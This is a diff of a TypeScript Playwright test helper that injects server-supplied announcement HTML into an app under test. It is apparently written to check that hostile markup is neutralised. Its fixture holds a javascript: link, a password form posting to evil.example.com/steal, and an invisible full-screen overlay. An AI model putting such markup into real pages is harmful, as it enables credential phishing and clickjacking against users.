@@ -1,3 +1,8 @@
+import type { APIRequestContext, Page } from '@playwright/test';
+import { visiblePage } from './app';
+import { gatewayCall, setFault } from './gateway';
+import { preset } from './session';
+
 // Server HTML that tries to run, track or cover the app. The demo content of the stand-in
 // gateway stays clean; tests send these bodies through a fault (code 0 with this info), so
 // that only the test's own device ever sees them.
@@ -19,3 +24,32 @@ export const HOSTILE_ARTICLE_HTML = `<h2 style="color:#FF8000">关于联采通</
 <p><a href="javascript:window.__articleHacked=true">领取优惠</a></p>
 <form action="https://evil.example.com/steal"><input name="pwd" placeholder="请输入密码"></form>
 <div style="position:fixed;top:0;left:0;right:0;bottom:0;background:rgba(0,0,0,.01)">遮罩</div>`;
+
+/**
+ * Starts the app as a returning guest and opens the first announcement from the first page's
+ * "more", the announcement's body replaced by `html` for this device alone.
+ */
+export async function openAnnouncementWithBody(
+  page: Page,
+  request: APIRequestContext,
+  deviceId: string,
+  html: string,
+): Promise<void> {
+  const list = await gatewayCall(
+    request,
+    '/gatecall/wholesalepc/pfAnnouncement/queryAnnouncementByPage',
+    { pageIndex: 1, pageSize: 5 },
+    { device: deviceId },
+  );
+  const row = (list.info as { resultData: Record<string, unknown>[] }).resultData[0];
+  await setFault(request, deviceId, {
+    path: '/gatecall/wholesalepc/pfAnnouncementFacade/queryAnnouncementDetail',
+    kind: 'code',
+    code: 0,
+    info: { ...row, announcementHtml: html },
+  });
+  await preset(page, { keyGuide: 'false', keyAuthorization: 'false' });
+  await page.goto('/');
+  await page.getByTestId('announce-more').click();
+  await visiblePage(page).getByTestId('announce-row').first().click();
+}
